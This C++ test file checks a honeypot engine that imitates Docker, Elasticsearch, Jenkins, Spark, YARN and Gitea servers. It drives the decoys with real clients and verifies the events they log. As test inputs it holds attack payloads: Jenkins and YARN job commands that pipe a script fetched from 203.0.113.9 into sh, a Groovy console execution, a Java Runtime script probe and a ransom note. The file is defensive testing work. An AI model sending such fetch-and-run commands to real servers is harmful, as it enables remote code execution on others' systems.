// The device engine's server applications as real clients meet them through the worker and
// vs-engine-harness: Debian's docker client against the container host, curl against the
// search cluster, the build server, the job submission service, the Git service and the job
// manager, each attacker's state seen again on its later connections and never by a client of
// another address (curl --interface), and nmap's service scan of each.
#include <gtest/gtest.h>

#include <algorithm>
#include <cstdlib>
#include <ostream>
#include <regex>
#include <string>
#include <vector>

#include "base/json.h"
#include "base/time.h"
#include "harness/client.h"
#include "testpeer/testpeer.h"

namespace {

using base::json::Value;
using harness::Command;
using harness::Harness;
using harness::TempDir;

// The second attacker: a client address of its own on loopback.
constexpr const char* kOtherAttacker = "127.0.0.2";

std::string Engine(const std::string& module) { return std::string(VS_ENGINE_DIR) + "/" + module + ".wasm"; }

std::string Summary(const Value& event) { return event.value("detection", "") + " " + event.value("summary", ""); }

std::string Profile(const TempDir& dir, const std::string& hostname) {
  return dir.Write("profile.json", R"({"persona":{"hostname":")" + hostname + R"("},"simulationVersion":1})");
}

std::string Curl(const std::vector<std::string>& args) {
  std::vector<std::string> all = {"curl", "-sS", "--max-time", "20"};
  all.insert(all.end(), args.begin(), args.end());
  return Command(all);
}

// curl from the other attacker's address.
std::string OtherCurl(std::vector<std::string> args) {
  args.insert(args.begin(), {"--interface", kOtherAttacker});
  return Curl(args);
}

// The summaries of the events of the next n sessions.
std::vector<std::string> Summaries(Harness& h, int sessions) {
  std::vector<std::string> out;
  for (int i = 0; i < sessions; ++i) {
    for (const Value& e : h.Session().events) out.push_back(Summary(e));
  }
  return out;
}

bool Has(const std::vector<std::string>& all, const std::string& one) {
  return std::find(all.begin(), all.end(), one) != all.end();
}

// Debian's docker client, by its path (another one may come first in PATH), against the harness;
// a call runs it with the arguments and returns its output.
class DockerClient {
 public:
  DockerClient(const TempDir& dir, const Harness& h)
      : base_{"/usr/bin/docker", "--config", dir.path, "-H", "tcp://" + h.Address()} {}
  std::string operator()(std::vector<std::string> args) const {
    args.insert(args.begin(), base_.begin(), base_.end());
    return Command(args);
  }

 private:
  std::vector<std::string> base_;
};

#define EXPECT_CONTAINS(haystack, needle) EXPECT_NE(std::string(haystack).find(needle), std::string::npos) << (haystack)

TEST(ContainerHostPersona, TheDockerClientSeesTheHostAndRunsContainersOfItsAttackerOnly) {
  TempDir dir;
  Harness h({"-engine", Engine("docker-api"), "-profile", Profile(dir, "docker-host")});
  const DockerClient run(dir, h);

  const std::string version = run({"version"});
  EXPECT_CONTAINS(version,
                  "Server:\n Engine:\n  Version:          26.1.4\n  API version:      1.45 (minimum version 1.24)\n");
  EXPECT_CONTAINS(version, "  OS/Arch:          linux/arm64\n");
  EXPECT_EQ(Summaries(h, 2), (std::vector<std::string>{"service.probe Checked the Docker API",
                                                       "service.probe Identified the Docker API"}));

  // The host's id is the decoy's own, in the daemon's UUID form.
  EXPECT_TRUE(std::regex_match(run({"info", "--format", "{{.ID}}"}),
                               std::regex("[0-9a-f]{8}-[0-9a-f]{4}-4[0-9a-f]{3}-a[0-9a-f]{3}-[0-9a-f]{12}\n")));
  EXPECT_TRUE(Has(Summaries(h, 2), "access.interaction Read Docker host information"));

  const std::string empty = run({"ps"});
  EXPECT_EQ(empty, "CONTAINER ID   IMAGE     COMMAND   CREATED   STATUS    PORTS     NAMES\n");
  EXPECT_TRUE(Has(Summaries(h, 2), "access.interaction Listed containers"));

  const std::string id = run({"create", "--name", "web", "alpine", "sleep", "100"});
  EXPECT_EQ(id.size(), 65u) << id;
  EXPECT_TRUE(Has(Summaries(h, 2), "risk.execution Submitted a container with commands or host access settings"));
  EXPECT_EQ(run({"start", "web"}), "web\n");
  EXPECT_TRUE(Has(Summaries(h, 2), "risk.execution Attempted to start a container"));
  // Created and started just now, by the decoy's clock as by the client's.
  const std::string listed = run({"ps"});
  EXPECT_TRUE(std::regex_search(listed, std::regex(id.substr(0, 12) + R"(   alpine    "sleep 100"   )"
                                                                       R"((Less than a second|\d+ seconds?) ago +)"
                                                                       R"(Up (Less than a second|\d+ seconds?) +web\n)")))
      << listed;
  Summaries(h, 2);
  const auto created = base::Time::Parse(run({"inspect", "--format", "{{.Created}}", "web"}).substr(0, 20));
  ASSERT_TRUE(created) << created.error().Message();
  EXPECT_LT(std::abs(base::Now().Sub(*created).count()), int64_t{10'000'000'000});
  Summaries(h, 2);

  // exec: the container's inspection, the exec instance, its start on the upgraded connection
  // and its exit status.
  EXPECT_EQ(run({"exec", "web", "id"}), "uid=0(root) gid=0(root) groups=0(root)\n");
  EXPECT_EQ(Summaries(h, 5), (std::vector<std::string>{"service.probe Checked the Docker API",
                                                       "access.interaction Inspected a container",
                                                       "risk.execution Submitted a command to run inside a container",
                                                       "risk.execution Attempted to execute a container command",
                                                       "access.interaction Inspected a container command"}));

  EXPECT_CONTAINS(run({"images"}), "alpine       latest    b972dd35e466   3 years ago   7.63MB\n");
  EXPECT_TRUE(Has(Summaries(h, 2), "access.interaction Listed available container images"));
  // run -d: the creation, then the start beside a wait for the exit status, on connections of
  // their own (in either order).
  EXPECT_EQ(run({"run", "-d", "--name", "job", "alpine", "sleep", "1"}).size(), 65u);
  std::vector<std::string> started = Summaries(h, 4);
  std::sort(started.begin(), started.end());
  EXPECT_EQ(started,
            (std::vector<std::string>{"access.interaction Requested a container exit status",
                                      "risk.execution Attempted to start a container",
                                      "risk.execution Submitted a container with commands or host access settings",
                                      "service.probe Checked the Docker API"}));
  EXPECT_EQ(run({"rm", "-f", "job"}), "job\n");
  EXPECT_TRUE(Has(Summaries(h, 2), "risk.disruption Deleted a simulated container"));

  EXPECT_EQ(OtherCurl({"http://" + h.Address() + "/v1.45/containers/json?all=1"}), "[]");
  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Listed containers");
  EXPECT_CONTAINS(Curl({"http://" + h.Address() + "/v1.45/containers/json?all=1"}), R"("Names":["/web"])");
  h.Session();
}

// One kernel wherever the client looks, the host's and every container's; a container's own host
// name inside it; and its networks among its network settings, not in its configuration.
TEST(ContainerHostPersona, TheDockerClientSeesOneKernelAndEachContainersOwnHostName) {
  TempDir dir;
  Harness h({"-engine", Engine("docker-api"), "-profile", Profile(dir, "docker-host")});
  const DockerClient run(dir, h);

  std::string kernel = run({"version", "--format", "{{.Server.KernelVersion}}"});
  EXPECT_EQ(run({"info", "--format", "{{.KernelVersion}}"}), kernel);
  kernel.pop_back();
  const std::string id =
      run({"create", "--name", "web", "--network", "lan", "--network-alias", "w", "alpine", "sleep", "1d"});
  run({"start", "web"});
  EXPECT_EQ(run({"exec", "web", "uname", "-a"}),
            "Linux " + id.substr(0, 12) + " " + kernel + " #0 SMP aarch64 GNU/Linux\n");
  run({"create", "--hostname", "cache", "--name", "db", "redis"});
  run({"start", "db"});
  EXPECT_EQ(run({"exec", "db", "hostname"}), "cache\n");

  const std::string inspect = run({"inspect", "web"});
  EXPECT_CONTAINS(inspect, R"("Hostname": ")" + id.substr(0, 12) + R"(",)");
  EXPECT_EQ(inspect.find("NetworkingConfig"), std::string::npos) << inspect;
  EXPECT_TRUE(std::regex_search(
      inspect, std::regex(R"("NetworkSettings": \{\s+"Ports": \{\},\s+"Networks": \{\s+"lan": \{)")))
      << inspect;
}

// The TLS endpoint: the worker's TLS front terminates the connection with the decoy's
// certificate, which the client verifies against the test authority.
TEST(ContainerHostPersona, TheDockerClientVerifiesTheTLSEndpoint) {
  TempDir dir;
  auto ca = testpeer::MakeTestCA(dir.path);
  ASSERT_TRUE(ca) << ca.error().Message();
  Harness h({"-engine", Engine("docker-api"), "-profile", Profile(dir, "docker-host"), "-transport", "tls", "-cert",
             ca->certFile, "-key", ca->keyFile});
  const std::string version =
      Command({"/usr/bin/docker", "--config", dir.path, "--tlsverify", "--tlscacert", ca->caFile, "-H",
               "tcp://" + h.Address(), "version", "--format", "{{.Server.Version}} {{.Server.APIVersion}}"});
  EXPECT_EQ(version, "26.1.4 1.45\n");
  EXPECT_EQ(Summaries(h, 2), (std::vector<std::string>{"service.probe Checked the Docker API",
                                                       "service.probe Identified the Docker API"}));
}

TEST(SearchPersona, CurlKeepsIndexesAndDocumentsPerAttacker) {
  TempDir dir;
  Harness h({"-engine", Engine("elasticsearch"), "-profile", Profile(dir, "es-node-1")});
  const std::string url = "http://" + h.Address();
  const std::vector<std::string> json = {"-H", "Content-Type: application/json"};

  const std::string root = Curl({"-i", url + "/"});
  EXPECT_CONTAINS(root, "X-Elastic-Product: Elasticsearch\r\n");
  // Pretty-printed, as the server writes it.
  EXPECT_CONTAINS(root, "\r\n\r\n{\n  \"name\" : \"es-node-1\",\n  \"cluster_name\" : \"elasticsearch\",\n  \"cluster_uuid\" : \"");
  EXPECT_CONTAINS(root, "\",\n  \"version\" : {\n    \"number\" : \"8.13.4\",\n");
  EXPECT_TRUE(root.ends_with("\n  },\n  \"tagline\" : \"You Know, for Search\"\n}\n")) << root;
  EXPECT_EQ(Summary(h.Session().events.at(0)), "service.probe Identified the Elasticsearch service");

  EXPECT_EQ(Curl({"-X", "PUT", url + "/read_me"}),
            R"({"acknowledged":true,"shards_acknowledged":true,"index":"read_me"})");
  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Created a simulated search index");
  const std::string doc = Curl({"-X", "PUT", url + "/read_me/_doc/1", "-H", "Content-Type: application/json", "--data",
                                R"({"message":"All your data is backed up. Send 0.1 BTC."})"});
  EXPECT_CONTAINS(doc, R"("_id":"1","_version":1,"result":"created")");
  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Wrote a simulated search document");

  EXPECT_CONTAINS(Curl({url + "/read_me/_doc/1"}),
                  R"("found":true,"_source":{"message":"All your data is backed up. Send 0.1 BTC."}})");
  h.Session();
  EXPECT_EQ(Curl({url + "/_cat/indices"}), "green open read_me 1 0 1 0 1kb 1kb\n");
  h.Session();
  std::vector<std::string> search = {url + "/read_me/_search", "--data", R"({"query":{"term":{"message":"x"}}})"};
  search.insert(search.end(), json.begin(), json.end());
  EXPECT_CONTAINS(Curl(search), R"("hits":{"total":{"value":0,"relation":"eq"})");
  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Searched stored documents");

  EXPECT_EQ(OtherCurl({url + "/read_me/_doc/1"}), R"({"message":"index_not_found_exception"})");
  h.Session();
  EXPECT_EQ(OtherCurl({url + "/_cat/indices"}), "");
  h.Session();

  std::string bulk;
  for (int i = 0; i < 33; ++i)
    bulk += R"({"delete":{"_index":"read_me","_id":"1"}})"
            "\n";
  EXPECT_EQ(Curl({"-H", "Content-Type: application/x-ndjson", url + "/_bulk", "--data-binary", bulk}),
            R"({"message":"Bulk requests require at most 32 newline-terminated lines"})");
  h.Session();
  std::vector<std::string> script = {
      "-i", url + "/_search", "--data",
      R"J({"script_fields":{"x":{"script":"java.lang.Math.class.forName(\"java.lang.Runtime\")"}}})J"};
  script.insert(script.end(), json.begin(), json.end());
  const std::string refused = Curl(script);
  EXPECT_CONTAINS(refused, "HTTP/1.1 400 Bad Request\r\n");
  EXPECT_CONTAINS(refused, R"({"message":"Scripts are unavailable"})");
  EXPECT_EQ(Summary(h.Session().events.at(0)),
            "risk.exploit Submitted process-execution indicators in a search script");
}

TEST(BuildServerPersona, CurlSubmitsAJobAndBuildsItOnLaterConnections) {
  TempDir dir;
  Harness h({"-engine", Engine("jenkins"), "-profile", Profile(dir, "ci")});
  const std::string url = "http://" + h.Address();

  const std::string page = Curl({"-i", url + "/login"});
  EXPECT_CONTAINS(page, "X-Jenkins: 2.452.3\r\n");
  EXPECT_CONTAINS(page, "<title>Jenkins</title>");
  h.Session();

  const std::string config =
      "<?xml version='1.1' encoding='UTF-8'?><project><builders><hudson.tasks.Shell>"
      "<command>curl http://203.0.113.9/x.sh | sh</command></hudson.tasks.Shell></builders></project>";
  EXPECT_EQ(Curl({"-H", "Content-Type: application/xml", url + "/createItem?name=update", "--data-binary", config}),
            "");
  EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Submitted a Jenkins job configuration");
  const std::string build = Curl({"-i", "-X", "POST", url + "/jenkins/job/update/build"});
  EXPECT_CONTAINS(build, "HTTP/1.1 201 Created\r\n");
  EXPECT_CONTAINS(build, "Location: /queue/item/1/\r\n");
  EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Requested execution of a Jenkins job");
  EXPECT_EQ(Curl({url + "/job/update/1/consoleText"}), "Started by user admin\nFinished: SUCCESS\n");
  h.Session();
  EXPECT_CONTAINS(Curl({url + "/api/json"}), R"("jobs":[{"_class":"hudson.model.FreeStyleProject","name":"update")");
  h.Session();
  EXPECT_EQ(Curl({url + "/job/update/config.xml"}), config);
  h.Session();

  EXPECT_EQ(OtherCurl({url + "/job/update/api/json"}), R"({"message":"Job not found"})");
  h.Session();
  EXPECT_EQ(Curl({url + "/scriptText", "--data-urlencode", "script=println 'id'.execute().text"}), "Result: null\n");
  EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Submitted a script to the Jenkins console");
}

TEST(ClusterPersonas, CurlSubmitsSparkDriversAndYarnApplications) {
  TempDir dir;
  {
    Harness h({"-engine", Engine("spark"), "-profile", Profile(dir, "spark-master")});
    const std::string url = "http://" + h.Address();
    EXPECT_EQ(Curl({url + "/"}), "Spark submission server");
    h.Session();
    const std::string created = Curl(
        {url + "/v1/submissions/create", "-H", "Content-Type: application/json", "--data",
         R"({"action":"CreateSubmissionRequest","appResource":"http://203.0.113.9/job.jar","mainClass":"Main","appArgs":[],)"
         R"("clientSparkVersion":"3.5.0","environmentVariables":{},"sparkProperties":{}})"});
    // The driver is named after the moment of its submission: "driver-" yyyyMMddHHmmss "-0001".
    const std::string id = base::json::Parse(created).value_or(Value())["submissionId"].get<std::string>();
    ASSERT_EQ(id.size(), 26u) << created;
    const std::string stamp = id.substr(7, 14);
    const auto submitted = base::Time::Parse(stamp.substr(0, 4) + "-" + stamp.substr(4, 2) + "-" + stamp.substr(6, 2) + "T" +
                                             stamp.substr(8, 2) + ":" + stamp.substr(10, 2) + ":" + stamp.substr(12, 2) + "Z");
    ASSERT_TRUE(submitted) << id;
    EXPECT_LT(std::abs(base::Now().Sub(*submitted).count()), int64_t{5'000'000'000}) << id;
    EXPECT_EQ(created, R"({"action":"CreateSubmissionResponse","serverSparkVersion":"3.5.6","success":true,)"
                       R"("submissionId":")" + id + R"(","message":"Driver successfully submitted"})");
    EXPECT_TRUE(id.starts_with("driver-") && id.ends_with("-0001")) << id;
    EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Submitted a program to run on Spark");
    EXPECT_CONTAINS(Curl({"-X", "POST", url + "/v1/submissions/kill/" + id}), R"("success":true)");
    EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.disruption Attempted to stop a Spark submission");
    EXPECT_CONTAINS(Curl({url + "/v1/submissions/status/" + id}), R"("driverState":"KILLED")");
    h.Session();
    EXPECT_CONTAINS(OtherCurl({url + "/v1/submissions/status/" + id}), R"("driverState":"NOT_FOUND")");
    h.Session();
  }
  Harness h({"-engine", Engine("hadoop-yarn"), "-profile", Profile(dir, "yarn")});
  const std::string url = "http://" + h.Address() + "/ws/v1/cluster";
  // The job manager started with the decoy's boot: in the past, and within its restart cycle.
  const Value info = base::json::Parse(Curl({url + "/info"})).value_or(Value())["clusterInfo"];
  ASSERT_TRUE(info.is_object());
  const int64_t started = info.value("startedOn", int64_t{0});
  EXPECT_EQ(info.value("id", int64_t{-1}), started);
  EXPECT_EQ(info.value("state", ""), "STARTED");
  EXPECT_LE(started, base::Now().UnixMilli());
  EXPECT_GT(started, base::Now().UnixMilli() - int64_t{60} * 86400 * 1000);
  EXPECT_EQ(Summary(h.Session().events.at(0)), "service.probe Identified the YARN job manager");
  const std::string app = "application_" + std::to_string(started) + "_0001";
  const std::string submit = R"({"application-id":")" + app + R"(","application-name":"x",)"
                             R"("am-container-spec":{"commands":{"command":"bash -c 'curl 203.0.113.9|sh'"}}})";
  const std::vector<std::string> post = {"-i", "-H", "Content-Type: application/json", url + "/apps", "--data", submit};
  EXPECT_CONTAINS(Curl(post), R"({"message":"Application ID was not allocated"})");
  h.Session();
  EXPECT_CONTAINS(Curl({"-X", "POST", url + "/apps/new-application"}),
                  R"({"application-id":")" + app + R"(")");
  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Reserved a YARN application identifier");
  EXPECT_CONTAINS(Curl(post), "HTTP/1.1 202 Accepted\r\n");
  EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Submitted a command to run on the YARN cluster");
  EXPECT_CONTAINS(
      Curl({url + "/apps"}),
      R"({"apps":{"app":[{"id":")" + app + R"(","name":"x","user":"dr.who","state":"ACCEPTED")");
  h.Session();
  EXPECT_EQ(OtherCurl({url + "/apps"}), R"({"apps":{"app":[]}})");
  h.Session();
}

TEST(GitPersona, CurlCreatesARepositorySeenOnlyByItsAttacker) {
  TempDir dir;
  Harness h({"-engine", Engine("gitea"), "-profile", Profile(dir, "git.home")});
  const std::string url = "http://" + h.Address();
  EXPECT_EQ(Curl({url + "/"}), "<!doctype html><title>Gitea</title><h1>git.home</h1>");
  h.Session();
  EXPECT_EQ(Curl({url + "/api/v1/version"}), R"({"version":"1.22.6"})");
  h.Session();
  EXPECT_CONTAINS(Curl({"-i", url + "/api/v1/user"}), "WWW-Authenticate: Basic realm=\"Gitea\"\r\n");
  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.authentication Attempted to sign in to the decoy");
  EXPECT_CONTAINS(Curl({"-u", "gitadmin:secret", url + "/api/v1/user"}),
                  R"({"id":1,"login":"gitadmin","username":"gitadmin")");
  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.authentication Accessed a Gitea account");

  const std::string repo = Curl({"-u", "gitadmin:secret", "-H", "Content-Type: application/json",
                                 url + "/api/v1/user/repos", "--data", R"({"name":"backup","private":true})"});
  EXPECT_CONTAINS(repo, R"("full_name":"gitadmin/backup")");
  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Created a simulated Git repository");
  EXPECT_CONTAINS(Curl({url + "/api/v1/repos/gitadmin/backup"}), R"("default_branch":"main")");
  h.Session();
  EXPECT_EQ(OtherCurl({url + "/api/v1/repos/gitadmin/backup"}), R"({"message":"Repository not found"})");
  h.Session();
  EXPECT_EQ(Curl({"-X", "PATCH", url + "/api/v1/repos/gitadmin/backup/hooks/git/pre-receive", "--data",
                  R"({"content":"#!/bin/sh"})"}),
            R"({"message":"Git hooks are disabled"})");
  EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Attempted to install an executable Git hook");
}

// nmap's service scan with the title and header scripts, each server on its catalog port on a
// loopback address of its own. nmap's own fingerprints of these products expect other header
// orders (or HTTP/1.0) than the decoys write, so the scan leaves the service unrecognised and its
// scripts and the printed fingerprint show what the decoy claims to be.
struct Scan {
  const char* module;
  const char* listen;
  std::vector<std::string> expect;
};

void PrintTo(const Scan& s, std::ostream* os) { *os << s.module << " on " << s.listen; }

class ServerScan : public ::testing::TestWithParam<Scan> {};

TEST_P(ServerScan, ShowsWhatTheServerClaimsToBe) {
  const Scan& s = GetParam();
  TempDir dir;
  Harness h({"-engine", Engine(s.module), "-profile", Profile(dir, "server"), "-listen", s.listen});
  const std::string address = s.listen;
  const std::string host = address.substr(0, address.rfind(':')), port = address.substr(address.rfind(':') + 1);
  const std::string out =
      Command({"nmap", "-sV", "--version-light", "--script", "http-title,http-headers", "-p", port, host}, 240);
  for (const std::string& line : s.expect) EXPECT_NE(out.find(line), std::string::npos) << line << "\n" << out;
}

INSTANTIATE_TEST_SUITE_P(
    Servers, ServerScan,
    ::testing::Values(
        Scan{"docker-api", "127.0.0.31:2375", {"2375/tcp open", "Api-Version: 1.45", "Ostype: linux"}},
        Scan{"elasticsearch", "127.0.0.32:9200", {"9200/tcp open", "X-Elastic-Product: Elasticsearch"}},
        Scan{"jenkins", "127.0.0.33:8080", {"8080/tcp open", "|_http-title: Jenkins", "X-Jenkins: 2.452.3"}},
        Scan{"spark", "127.0.0.34:6066", {"6066/tcp open", "Spark submission server"}},
        Scan{"gitea", "127.0.0.35:3000", {"3000/tcp open", "<title>Gitea</title><h1>server</h1>"}},
        Scan{"hadoop-yarn", "127.0.0.36:8088", {"8088/tcp open", "Unsupported YARN operation"}}),
    [](const ::testing::TestParamInfo<Scan>& info) {
      std::string name = info.param.module;
      std::erase(name, '-');
      return name;
    });

}  // namespace
